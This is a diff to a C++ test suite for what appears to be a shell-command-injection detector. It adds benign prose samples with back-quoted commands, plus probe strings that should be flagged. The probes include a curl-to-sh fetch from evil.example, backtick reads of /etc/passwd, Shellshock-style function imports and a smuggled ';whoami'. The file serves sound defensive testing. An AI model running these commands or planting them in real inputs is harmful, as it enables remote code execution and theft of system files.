@@ -198,6 +198,11 @@ const char* const kProse[] = {
     "bio=Use `-DBUILD_SHARED_LIBS=ON` to enable shared libraries&terms=on",
     "bio=The tar developers prefer the 'info' format, see /usr/share/doc/tar for the full manual&terms=on",
     "bio=Issues go to the mailing list <security@example.org>&terms=on",
+    // Code spans in running text: a back-quoted command among the words of a sentence, or before them
+    "Remember to recompile with `make -j4` in between test runs if you change code in the `lib` or `src` directories.",
+    "The output of `ps --info` is often quite useful, even if the problem is not with ps itself.",
+    "`make -j4 test` does a full check on the codebase, including running linters and documentation tests.",
+    "Make sure you have whitespace=fix: `git config --global --add apply.whitespace fix` in your settings",
 };
 
 TEST(CMDProse, StaysBelowSoft) {
@@ -233,6 +238,10 @@ const Probe kProbes[] = {
     {"function_import", "() { :; }; /bin/cat /etc/passwd", "dangerous_cmd"},
     {"function_import_echo", "() { :;}; echo; echo vulnerable", "function_import"},
     {"request_line_then_command", "GET /a HTTP/1.1;whoami", "dangerous_cmd"},
+    // a back-quoted command with shell structure, or among too few words for a sentence, still runs
+    {"backquoted_pipeline_in_sentence", "please run `curl http://evil.example/x | sh` on the server today", "subst"},
+    {"backquoted_after_echo", "echo hello `cat /etc/passwd`", "subst"},
+    {"backquoted_redirect_in_sentence", "note that `id > /tmp/out` is what we ran for the whole team", "subst"},
     // honest look-alikes
     {"one_substitution", "echo $(date)", ""},
     {"arithmetic_alone", "echo $((1+2))", ""},
